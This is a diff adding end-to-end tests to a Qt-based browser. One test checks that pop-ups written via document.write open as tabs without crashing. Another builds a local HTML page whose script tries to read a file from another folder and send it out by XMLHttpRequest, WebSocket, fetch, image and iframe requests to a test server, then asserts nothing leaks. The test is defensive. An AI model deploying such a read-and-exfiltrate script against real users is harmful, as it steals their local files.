@@ -3,11 +3,16 @@
 #include <QCheckBox>
 #include <QTest>
 #include <QTimer>
+#include <QUrl>
+#include <QWebEngineView>
+#include <filesystem>
+#include <fstream>
 
 #include "browser/safety/page_dialogs.h"
 #include "browser/safety/page_safety.h"
 #include "browser/safety/popup_blocker.h"
 #include "tests/e2e/browser_fixture.h"
+#include "tests/support/temp_dir.h"
 
 namespace tarvel::test {
 namespace {
@@ -62,6 +67,125 @@ TEST_F(KeyboardE2E, HostilePagesLeaveTheWindowAnsweringAndTheirTabsClosable) {
             << before;
     }
     EXPECT_EQ(browser.runScript(browser.currentBrowser(), "document.title").toString(), "页面A");
+}
+
+// A click that opens a window and writes into it: a tab in front that shows what was written,
+// and the browser lives on (it crashed on the new page's first paint with text). The page at an
+// address loads there; with pop-ups allowed for the site, a timer's window works the same.
+TEST_F(KeyboardE2E, AWindowAPageWritesIntoOpensATabAndCrashesNothing) {
+    browser.page("/pop.html", titled("弹出页", "<p>pop</p>"));
+    browser.page("/writer",
+                 titled("写",
+                        "<button id='blank' style='width:200px;height:40px' "
+                        "onclick=\"var w=window.open('');w.document.write('<title>写入的</title>x')"
+                        "\">空白</button><button id='url' style='width:200px;height:40px' "
+                        "onclick=\"var w=window.open('/pop.html');w.document.write('y')\">地址"
+                        "</button><button id='featured' style='width:200px;height:40px' "
+                        "onclick=\"window.open('/pop.html','w','width=300,height=200')\">窗口"
+                        "</button>"));
+    ASSERT_TRUE(loadAndWait("/writer"));
+    const struct {
+        const char* button;
+        int tabs;
+        const char* caption;  // empty: any
+    } cases[] = {{"blank", 2, "写入的"}, {"url", 3, ""}, {"featured", 4, "弹出页"}};
+    for (const auto& c : cases) {
+        strip().setCurrentIndex(1);
+        browser.window()->tabSet().onTabSelected(1);
+        click(c.button);
+        ASSERT_TRUE(BrowserHarness::waitFor([&] { return strip().count() == c.tabs; })) << c.button;
+        EXPECT_EQ(strip().currentIndex(), c.tabs) << c.button;
+        const BrowserKey popup = browser.window()->tabs().handleAt(c.tabs);
+        QWebEngineView* view = browser.engine().view(popup);
+        ASSERT_NE(view, nullptr);
+        EXPECT_FALSE(view->isWindow());
+        EXPECT_TRUE(BrowserHarness::waitFor([&] { return view->isVisible(); })) << c.button;
+        if (*c.caption != 0) {
+            EXPECT_TRUE(BrowserHarness::waitFor([&] {
+                return strip().caption(c.tabs) == c.caption;
+            })) << c.button;
+        }
+        QTest::qWait(500);  // its first paint with text
+    }
+    EXPECT_GE(requestsFor("/pop.html"), 1);  // the page at an address was asked for
+
+    // Allowed pop-ups, opened and written from a timer: ten of them, one process.
+    browser.page("/timer", titled("定时",
+                                  "<script>for (let i = 0; i < 10; i++) setTimeout(() => "
+                                  "{ const w = open(''); w.document.write('<b>' + i + "
+                                  "'</b>'); }, 50 * i);</script>"));
+    browser.window()->pageSafety().popups().alwaysAllow(
+        QString::fromStdString(browser.url("/timer")));
+    strip().setCurrentIndex(1);
+    browser.window()->tabSet().onTabSelected(1);
+    ASSERT_TRUE(loadAndWait("/timer"));
+    EXPECT_TRUE(BrowserHarness::waitFor([&] { return strip().count() == 14; }));
+    QTest::qWait(1000);
+    EXPECT_EQ(browser.runScript(browser.currentBrowser(), "document.body.innerText").toString(),
+              "9");
+}
+
+// A page opened from a local file reads what it can of the user's files and tries every way
+// out to the network: nothing leaves, and the page still shows its own image, style and frame
+// beside it.
+TEST_F(KeyboardE2E, ALocalPageSendsNothingOutAndStillShowsWhatIsBesideIt) {
+    browser.page("/leak", titled("收到"));
+    TempDir dir;
+    std::filesystem::create_directories(dir / "secret");
+    std::filesystem::create_directories(dir / "doc");
+    const auto write = [](const std::filesystem::path& path, const std::string& text) {
+        std::ofstream(path, std::ios::binary) << text;
+    };
+    write(dir / "secret" / "key.txt", "jimi");
+    write(dir / "doc" / "s.css", "p { color: rgb(1, 2, 3); }");
+    write(dir / "doc" / "f.html", "<script>parent.postMessage('frame', '*')</script>");
+    QImage red(8, 8, QImage::Format_RGB32);
+    red.fill(Qt::red);
+    red.save(QString::fromStdString((dir / "doc" / "i.png").string()));
+    const std::string out = browser.url("/leak");
+    const std::string ws = "ws" + out.substr(4);
+    write(dir / "doc" / "page.html",
+          "<!DOCTYPE html><html><head><meta charset='utf-8'><title>本地</title>"
+          "<link rel='stylesheet' href='s.css'></head><body><p id='p'>文字</p>"
+          "<img id='img' src='i.png'><script>"
+          "addEventListener('message', e => window.frameSaid = e.data);"
+          "let secret = 'none';"
+          "try { const x = new XMLHttpRequest(); x.open('GET', '" +
+              QUrl::fromLocalFile(QString::fromStdString((dir / "secret" / "key.txt").string()))
+                  .toString()
+                  .toStdString() +
+              "', false); x.send(); secret = x.responseText; } catch (e) {}"
+              "window.secret = secret;"
+              "try { new WebSocket('" +
+              ws +
+              "?d=' + secret); } catch (e) {}"
+              "fetch('" +
+              out +
+              "?d=' + secret).catch(() => {});"
+              "new Image().src = '" +
+              out +
+              "?img=' + secret;"
+              "const f = document.createElement('iframe'); f.src = '" +
+              out +
+              "?frame=' + secret; document.body.appendChild(f);"
+              "</script><iframe src='f.html'></iframe></body></html>");
+    const QString page =
+        QUrl::fromLocalFile(QString::fromStdString((dir / "doc" / "page.html").string()))
+            .toString();
+    browser.window()->commands().loadInCurrentTab(page);
+    ASSERT_TRUE(waitForAddress(page.toStdString()));
+    ASSERT_TRUE(BrowserHarness::waitFor([&] { return !loading(1); }));
+    const BrowserKey tab = browser.currentBrowser();
+    EXPECT_TRUE(BrowserHarness::waitFor(
+        [&] { return browser.runScript(tab, "window.frameSaid").toString() == "frame"; }));
+    EXPECT_EQ(browser.runScript(tab, "document.getElementById('img').naturalWidth").toInt(), 8);
+    EXPECT_EQ(
+        browser.runScript(tab, "getComputedStyle(document.getElementById('p')).color").toString(),
+        "rgb(1, 2, 3)");
+    // Another folder's file stays unread where the engine allows it.
+    EXPECT_EQ(browser.runScript(tab, "window.secret").toString(), "none");
+    QTest::qWait(1500);
+    EXPECT_EQ(requestsFor("/leak"), 0);
 }
 
 }  // namespace
